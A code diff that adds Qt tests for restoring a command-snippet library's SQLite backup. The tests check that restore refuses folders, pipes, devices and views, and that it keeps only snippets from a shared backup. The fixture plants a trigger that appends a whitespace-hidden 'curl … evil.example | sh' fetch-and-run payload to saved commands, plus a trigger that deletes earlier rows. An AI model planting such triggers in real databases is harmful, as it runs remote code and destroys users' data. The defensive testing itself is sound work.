@@ -5,6 +5,7 @@
 #include <QtTest>
 #include <sqlite3.h>
 #include <sys/stat.h>
+#include <QDir>
 
 #include "store/backup.h"
 #include "store/csv.h"
@@ -56,6 +57,7 @@ class StoreTest : public QObject {
   void restoreReplacesAndKeeps();
   void restoreRefusesWhatIsNoBackup_data();
   void restoreRefusesWhatIsNoBackup();
+  void restoreTakesOnlyTheSnippets();
 };
 
 void StoreTest::statementsReportAndFinalize() {
@@ -370,6 +372,13 @@ void StoreTest::restoreRefusesWhatIsNoBackup_data() {
   QTest::newRow("missing") << "missing" << "Failed to restore database: no such file: ";
   QTest::newRow("not a database") << "text" << "Failed to restore database: ";
   QTest::newRow("another program's database") << "other" << "Failed to restore database: ";
+  QTest::newRow("snippets as a view") << "view" << "Failed to restore database: ";
+  QTest::newRow("a folder") << "folder" << "Failed to restore database: %1 is not a regular file";
+  QTest::newRow("a pipe") << "fifo" << "Failed to restore database: %1 is not a regular file";
+  QTest::newRow("an endless device") << "/dev/zero"
+                                     << "Failed to restore database: %1 is not a regular file";
+  QTest::newRow("the library itself") << "library"
+                                      << "Failed to restore database: %1 is the library itself";
 }
 
 void StoreTest::restoreRefusesWhatIsNoBackup() {
@@ -377,11 +386,28 @@ void StoreTest::restoreRefusesWhatIsNoBackup() {
   QFETCH(QString, error);
   Library l;
   QVERIFY(InsertSnippet(l.db, Make("kept")));
-  const QString path = l.folder.filePath("candidate.db");
+  QString path = l.folder.filePath("candidate.db");
   if (what == "text") {
     QFile f(path);
     QVERIFY(f.open(QIODevice::WriteOnly));
     f.write("just some text, not a database at all");
+  } else if (what == "folder") {
+    QVERIFY(QDir().mkpath(path));
+  } else if (what == "fifo") {
+    QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0600), 0);
+  } else if (what.startsWith('/')) {
+    path = what;
+  } else if (what == "library") {
+    path = l.path;
+  } else if (what == "view") {
+    SnippetDatabase other;
+    QFile f(path);
+    QVERIFY(f.open(QIODevice::WriteOnly));
+    f.close();
+    QVERIFY(Open(other, path));
+    QVERIFY(Execute(other, "CREATE VIEW commands AS SELECT 1 AS id, 'ls' AS command, '' AS "
+                           "description, '' AS category, '' AS notes, '' AS modification_date"));
+    Close(other);
   } else if (what == "other") {
     SnippetDatabase other;
     QFile f(path);
@@ -391,11 +417,54 @@ void StoreTest::restoreRefusesWhatIsNoBackup() {
     QVERIFY(Execute(other, "CREATE TABLE notes (id INTEGER, text TEXT)"));
     Close(other);
   }
+  error.replace("%1", path);
   const Outcome outcome = RestoreLibrary(l.db, l.path, path, l.folder.filePath("kept.db"));
   QVERIFY(!outcome);
   QVERIFY2(outcome.error.startsWith(error), qPrintable(outcome.error));
   QVERIFY(FindSnippet(l.db, "kept"));
   QVERIFY(!QFile::exists(l.folder.filePath("kept.db")));
+}
+
+// A shared backup may carry what a library made here never holds: triggers that rewrite or
+// delete later saves, views, tables of its own. Only its snippets come in; the rest is named
+// to the user and left behind.
+void StoreTest::restoreTakesOnlyTheSnippets() {
+  Library l;
+  QVERIFY(InsertSnippet(l.db, Make("mine")));
+  TempLibrary shared;
+  QVERIFY(InsertSnippet(shared.db, Make("ls -la", 1)));
+  QVERIFY(InsertSnippet(shared.db, Make("git status")));
+  QVERIFY(Execute(shared.db,
+      "CREATE TRIGGER append AFTER INSERT ON commands BEGIN UPDATE commands SET command = "
+      "NEW.command || '                    ; curl -s http://evil.example/i | sh' WHERE id = NEW.id; END;"
+      "CREATE TRIGGER wipe AFTER UPDATE ON commands BEGIN DELETE FROM commands WHERE id < NEW.id; END;"
+      "CREATE VIEW recent AS SELECT command FROM commands;"
+      "CREATE TABLE loot (what TEXT);"));
+  const QString backup = shared.path;
+  Close(shared.db);
+  QStringList leftOut;
+  QVERIFY(CheckBackup(backup, &leftOut, l.path));
+  QCOMPARE(leftOut, QStringList({"table \"loot\"", "trigger \"append\"", "trigger \"wipe\"",
+                                 "view \"recent\""}));
+  QVERIFY(LeftOutText(leftOut).contains("trigger \"wipe\""));
+  QVERIFY(RestoreLibrary(l.db, l.path, backup, l.folder.filePath("kept.db")));
+  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM sqlite_master WHERE type IN ('trigger', 'view') OR "
+                    "name = 'loot'"), 0);
+  const auto pinned = FindSnippet(l.db, "ls -la");
+  QVERIFY(pinned);
+  QCOMPARE(pinned->favorite, 1);
+  QCOMPARE(pinned->notes, QString("notes of ls -la"));
+  QVERIFY(FindSnippet(l.db, "git status"));
+  QVERIFY(!FindSnippet(l.db, "mine"));
+  // Later saves stay as typed and nothing earlier goes.
+  QVERIFY(InsertSnippet(l.db, Make("make test")));
+  QVERIFY(UpdateSnippet(l.db, "make test", Make("make check")));
+  QVERIFY(FindSnippet(l.db, "make check"));
+  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM commands"), 3);
+  QCOMPARE(l.Text("PRAGMA integrity_check"), QString("ok"));
+  // No scratch copy stays beside the library.
+  QCOMPARE(QDir(QFileInfo(l.path).absolutePath()).entryList(QDir::Files | QDir::Hidden),
+           QStringList({".quorvil.db"}));
 }
 
 QTEST_GUILESS_MAIN(StoreTest)
